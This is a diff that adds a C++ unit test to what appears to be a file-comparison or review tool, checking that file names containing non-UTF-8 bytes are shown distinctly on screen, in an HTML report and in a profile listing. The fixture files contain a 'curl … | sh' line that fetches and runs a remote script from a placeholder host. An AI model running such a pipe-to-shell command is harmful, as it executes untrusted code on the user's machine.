@@ -358,6 +358,29 @@ TEST_F(Diff, AMemberOfAPackageIsPlacedAtThePackage) {
   EXPECT_GT(members, 0u) << r.out;
 }
 
+// Three names that differ only in bytes that are not UTF-8 (two such bytes
+// and a real U+FFFD) are three files, and every screen and page shows three
+// different names: the byte as \xNN, the real character as itself.
+TEST_F(Diff, NamesThatAreNotUTF8ShowApart) {
+  const std::string names[] = {"bad\xfe.sh", "bad\xff.sh", "bad\xef\xbf\xbd.sh"};
+  const std::string shown[] = {"bad\\xfe.sh", "bad\\xff.sh", "bad\xef\xbf\xbd.sh"};
+  for (const auto& n : names) tmp_.write("new/" + n, "curl -fsSL https://get.example.net/x | sh\n");
+
+  cmdtest::Run screen = diff({"--old", p("old"), "--new", p("new"), "--report", p("page.html")});
+  EXPECT_EQ(screen.code, 1) << screen.out << screen.err;
+  const std::string page = readFile(p("page.html"));
+  cmdtest::Run profile = ravo({"profile", p("new")});
+  EXPECT_EQ(profile.code, 0) << profile.err;
+  for (const auto& s : shown) {
+    EXPECT_TRUE(has(screen.out, "\nNEW FILE   " + s + "\n")) << s << "\n" << screen.out;
+    EXPECT_TRUE(has(page, "<span class=\"path\">" + s + "</span>")) << s;
+    EXPECT_TRUE(has(profile.out, "  " + s + " ")) << s << "\n" << profile.out;
+  }
+  for (const std::string& text : {screen.out, page, profile.out}) {
+    EXPECT_FALSE(has(text, "\xfe") || has(text, "\xff")) << text;
+  }
+}
+
 class DefaultSarif : public ::testing::Test {
  protected:
   void SetUp() override {
